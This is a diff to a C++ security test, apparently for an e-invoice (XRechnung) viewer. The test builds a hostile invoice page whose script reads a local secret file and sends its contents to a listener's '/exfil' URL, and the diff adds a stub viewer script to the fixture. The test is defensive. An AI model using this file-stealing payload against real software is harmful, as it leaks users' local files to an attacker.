@@ -38,6 +38,7 @@ std::string HostileRendering(const std::filesystem::path& secret, int port) {
         "',false);r.send();t=r.responseText;}catch(e){t='verweigert';}location.href=" + out +
         "/exfil?'+encodeURIComponent(t);})()";
     return "<!DOCTYPE html>\n<html><head><meta charset=\"UTF-8\"><title>Rechnung</title></head><body>"
+           "<script src='xrechnung-viewer.js'></script>"
            "<h1>Anlagen</h1>"
            "<a id=\"oeffnen\" href=\"#\" onClick=\"downloadData(''+" +
            steal +
@@ -60,6 +61,11 @@ protected:
     void SetUp() override {
         ASSERT_NE(listener.port(), 0);
         WriteFile(w.dir / "geheim.txt", "GEHEIM-4711");
+        // The viewer's script, which the page links beside itself, as the visualisation has it.
+        for (const char* folder :
+             {"Distribution/visualization30x/xsl", "Distribution/visualization23x/xsl", "."})
+            WriteFile(w.dir / folder / "xrechnung-viewer.js",
+                      "function downloadData(id) { window.geladen = id; }\n");
         w.dist->setHtmlRendering(HostileRendering(w.dir / "geheim.txt", listener.port()));
         w->show();
     }
